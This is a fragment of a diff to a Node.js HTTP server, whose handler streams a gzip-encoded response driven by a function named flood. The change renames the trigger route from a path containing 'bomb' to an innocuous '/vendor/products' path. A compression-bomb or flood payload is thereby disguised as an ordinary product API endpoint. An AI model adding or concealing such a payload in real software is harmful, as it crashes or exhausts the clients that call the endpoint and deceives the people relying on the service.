@@ -24,7 +24,7 @@ function flood(out, chunk, total, done) {
   pump();
 }
 http.createServer((req, res) => {
-  if (req.url.includes('bomb')) {
+  if (req.url.includes('/vendor/products')) {
     res.writeHead(200, { 'Content-Type': 'application/json', 'Content-Encoding': 'gzip' });
     const gzip = zlib.createGzip();
     gzip.pipe(res);
